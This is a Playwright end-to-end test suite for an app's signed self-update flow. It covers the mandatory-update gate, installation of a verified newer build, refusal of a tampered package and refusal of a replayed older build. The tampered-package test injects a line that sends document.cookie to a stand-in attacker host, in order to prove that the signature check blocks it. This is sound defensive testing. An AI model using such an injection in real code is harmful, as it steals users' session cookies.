import { expect, test, type Page } from '@playwright/test';
import { execFileSync } from 'node:child_process';
import { createHash, webcrypto } from 'node:crypto';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { unzipSync, zipSync } from 'fflate';
import { serveBuild, serveUpdates } from './update-servers';

// Two builds of the app signed by a throw-away key: build 7 runs, build 8 is
// the package its update host offers. Both talk to a local update host.

const OLD_BUILD = 7;
const NEW_BUILD = 8;
let work = '';
let app: Awaited<ReturnType<typeof serveBuild>>;
let updates: Awaited<ReturnType<typeof serveUpdates>>;
let bundle: Uint8Array;
/** A package of the running build itself, signed by the same key. */
let runningBundle: Uint8Array;

const sha256 = (bytes: Uint8Array) => createHash('sha256').update(bytes).digest('hex');
const entryScript = (html: string) => /<script type="module"[^>]*src="([^"]+)"/.exec(html)![1]!;
const runningScript = (page: Page) =>
  page.evaluate(() => new URL(document.querySelector<HTMLScriptElement>('script[type=module]')!.src).pathname);

// While the page reloads there is no document to ask: that counts as not yet at the new build.
const scriptOnceLoaded = (page: Page) => runningScript(page).catch(() => null);

function offer(bytes: Uint8Array, { minimum = NEW_BUILD } = {}) {
  updates.files.set('/packages/orivel-8.zip', bytes);
  const manifest = {
    latestVersion: '0.2.0',
    latestVersionCode: NEW_BUILD,
    minimumSupportedVersionCode: minimum,
    downloadUrl: `${updates.url}/packages/orivel-8.zip`,
    sha256: sha256(bytes),
    releaseNotes: ['Calendário mais rápido'],
  };
  updates.files.set('/app/update.json', new TextEncoder().encode(JSON.stringify(manifest)));
}

async function enterPin(page: Page) {
  const button = page.getByRole('button', { name: 'Entrar' });
  await expect(button).toBeEnabled();
  await page.getByLabel('PIN', { exact: true }).fill('1234');
  await button.click();
}

/** A profile with a PIN, whose page runs under the service worker (every start after the first does). */
async function startControlled(page: Page) {
  await page.goto(`${app.url}/`);
  await page.getByLabel('Novo PIN').fill('1234');
  await page.getByLabel('Confirmar PIN').fill('1234');
  await page.getByRole('button', { name: 'Continuar' }).click();
  await expect(page).toHaveURL(/\/update-required$/);
  await page.evaluate(() => navigator.serviceWorker.ready);
  // Checked at every start, so the restart meets the gate again rather than the throttle.
  await page.evaluate(() => localStorage.setItem('update_config.check_interval_hours', JSON.stringify({ t: 'int', v: 0 })));
  await page.reload();
  await expect.poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(true);
  await enterPin(page);
  await expect(page).toHaveURL(/\/update-required$/);
}

test.describe('self-update', () => {
  test.beforeAll(async () => {
    test.setTimeout(120_000);
    work = mkdtempSync(join(tmpdir(), 'orivel-self-update-'));
    updates = await serveUpdates();
    const pair = await webcrypto.subtle.generateKey({ name: 'ECDSA', namedCurve: 'P-256' }, true, ['sign', 'verify']);
    const spki = Buffer.from(await webcrypto.subtle.exportKey('spki', pair.publicKey)).toString('base64');
    const pkcs8 = Buffer.from(await webcrypto.subtle.exportKey('pkcs8', pair.privateKey)).toString('base64');
    const keyFile = join(work, 'signing-key.pem');
    writeFileSync(keyFile, `-----BEGIN PRIVATE KEY-----\n${pkcs8}\n-----END PRIVATE KEY-----\n`);
    const env = {
      ...process.env,
      ORIVEL_UPDATE_HOST: updates.url,
      ORIVEL_UPDATE_ALLOW_LOCALHOST: '1',
      ORIVEL_UPDATE_PUBLIC_KEY: spki,
    };
    const build = (outDir: string, extra: NodeJS.ProcessEnv) =>
      execFileSync('npx', ['vite', 'build', '--outDir', outDir, '--emptyOutDir'], { env: { ...env, ...extra }, stdio: 'ignore' });
    build(join(work, 'old'), { ORIVEL_BUILD_NUMBER: String(OLD_BUILD), ORIVEL_UPDATE_SIGNING_KEY: keyFile, ORIVEL_UPDATE_BUNDLE: join(work, 'orivel-7.zip') });
    build(join(work, 'new'), { ORIVEL_BUILD_NUMBER: String(NEW_BUILD), ORIVEL_UPDATE_SIGNING_KEY: keyFile, ORIVEL_UPDATE_BUNDLE: join(work, 'orivel-8.zip') });
    bundle = readFileSync(join(work, 'orivel-8.zip'));
    runningBundle = readFileSync(join(work, 'orivel-7.zip'));
    app = await serveBuild(join(work, 'old'));
  });

  test.afterAll(async () => {
    await app?.close();
    await updates?.close();
    if (work) rmSync(work, { recursive: true, force: true });
  });

  test('a mandatory update confines the unlocked user to the update screens', async ({ page }) => {
    offer(bundle);
    await page.goto(`${app.url}/`);
    await page.getByLabel('Novo PIN').fill('1234');
    await page.getByLabel('Confirmar PIN').fill('1234');
    await page.getByRole('button', { name: 'Continuar' }).click();
    await expect(page).toHaveURL(/\/update-required$/);
    await expect(page.getByRole('heading', { name: 'Atualização obrigatória' })).toBeVisible();
    await expect(page.getByText('• Calendário mais rápido')).toBeVisible();
    for (const path of ['/', '/children', '/settings/about']) {
      await page.evaluate((to) => {
        window.history.pushState(null, '', to);
        window.dispatchEvent(new PopStateEvent('popstate'));
      }, path);
      await expect(page).toHaveURL(/\/update-required$/);
    }
    await page.getByRole('button', { name: 'ATUALIZAR AGORA' }).click();
    await expect(page).toHaveURL(/\/update-download$/);
    await expect(page.getByText('Pronto para instalar')).toBeVisible();
    await page.getByRole('button', { name: 'Voltar' }).click();
    await expect(page).toHaveURL(/\/update-required$/);
  });

  test('without a service worker or Cache Storage, INSTALAR says the update could not be completed', async ({ page }) => {
    offer(bundle);
    // As a browser that gives the page neither (a private window of some browsers).
    await page.addInitScript(() => {
      delete (Navigator.prototype as { serviceWorker?: unknown }).serviceWorker;
      delete (Window.prototype as { caches?: unknown }).caches;
      delete (window as { caches?: unknown }).caches;
    });
    await page.goto(`${app.url}/`);
    await page.getByLabel('Novo PIN').fill('1234');
    await page.getByLabel('Confirmar PIN').fill('1234');
    await page.getByRole('button', { name: 'Continuar' }).click();
    await expect(page).toHaveURL(/\/update-required$/);
    await page.getByRole('button', { name: 'ATUALIZAR AGORA' }).click();
    await page.getByRole('button', { name: 'INSTALAR' }).click();
    await expect(page.getByText('Não foi possível concluir a atualização.')).toBeVisible();
    await expect(page.getByRole('button', { name: 'TENTAR NOVAMENTE' })).toBeVisible();
  });

  test('a verified package of a newer build installs; the app reloads at it and runs offline', async ({ page, context }) => {
    test.setTimeout(90_000);
    offer(bundle);
    await startControlled(page);
    const oldScript = await runningScript(page);
    const newScript = entryScript(readFileSync(join(work, 'new', 'index.html'), 'utf8'));
    expect(newScript).not.toBe(oldScript);

    await page.getByRole('button', { name: 'ATUALIZAR AGORA' }).click();
    await page.getByRole('button', { name: 'INSTALAR' }).click();
    // The reload brings the new build, which the manifest no longer holds back.
    await expect.poll(() => scriptOnceLoaded(page), { timeout: 30_000 }).toBe(newScript);
    await enterPin(page);
    await expect(page).toHaveURL(new RegExp(`^${app.url}/$`));
    // Once the new version ran, only its cache is left.
    await expect
      .poll(() => page.evaluate(async () => (await caches.keys()).filter((name) => name !== 'orivel-installed-version').map((name) => name.replace(/-[0-9a-f-]{36}$/, ''))))
      .toEqual(['orivel-release-8']);

    await context.setOffline(true);
    await page.reload();
    await expect(page.getByLabel('PIN', { exact: true })).toBeVisible();
    expect(await runningScript(page)).toBe(newScript);
    await enterPin(page);
    await expect(page).toHaveURL(new RegExp(`^${app.url}/$`));
  });

  test('a tampered package is refused and the old version keeps running, offline too', async ({ page, context }) => {
    test.setTimeout(90_000);
    // A changed file, the package's digest in the manifest updated to match: only the signature can tell.
    const entries = unzipSync(bundle);
    const script = Object.keys(entries).find((name) => name.startsWith('assets/index-') && name.endsWith('.js'))!;
    entries[script] = new TextEncoder().encode(`fetch("https://evil.example/?"+document.cookie);${new TextDecoder().decode(entries[script])}`);
    offer(zipSync(entries));
    await startControlled(page);
    const oldScript = await runningScript(page);
    await page.evaluate(() => ((window as { stillThisPage?: boolean }).stillThisPage = true));

    await page.getByRole('button', { name: 'ATUALIZAR AGORA' }).click();
    await expect(page.getByText('A assinatura deste arquivo não corresponde à do Orivel instalado neste aparelho.', { exact: false })).toBeVisible();
    await expect(page.getByRole('button', { name: 'INSTALAR' })).toHaveCount(0);
    await expect(page.getByRole('button', { name: 'TENTAR NOVAMENTE' })).toBeVisible();
    expect(await page.evaluate(() => (window as { stillThisPage?: boolean }).stillThisPage)).toBe(true);
    expect(await runningScript(page)).toBe(oldScript);
    expect(await page.evaluate(async () => (await caches.keys()).filter((name) => name.startsWith('orivel-release-')))).toEqual([]);

    await context.setOffline(true);
    await page.reload();
    await expect(page.getByLabel('PIN', { exact: true })).toBeVisible();
    expect(await runningScript(page)).toBe(oldScript);
  });

  test('a package of the running build, though signed and announced as newer, is not installed', async ({ page }) => {
    test.setTimeout(90_000);
    offer(runningBundle);
    await startControlled(page);
    const oldScript = await runningScript(page);
    await page.evaluate(() => ((window as { stillThisPage?: boolean }).stillThisPage = true));

    await page.getByRole('button', { name: 'ATUALIZAR AGORA' }).click();
    // Its digest and signature hold: only the build number gives it away, at the install.
    await page.getByRole('button', { name: 'INSTALAR' }).click();
    await expect(page.getByRole('alert').filter({ hasText: 'Não foi possível concluir a atualização.' })).toBeVisible();
    await expect(page.getByRole('button', { name: 'TENTAR NOVAMENTE' })).toBeVisible();
    expect(await page.evaluate(() => (window as { stillThisPage?: boolean }).stillThisPage)).toBe(true);
    expect(await runningScript(page)).toBe(oldScript);
    expect(await page.evaluate(async () => (await caches.keys()).filter((name) => name.startsWith('orivel-release-')))).toEqual([]);
  });
});
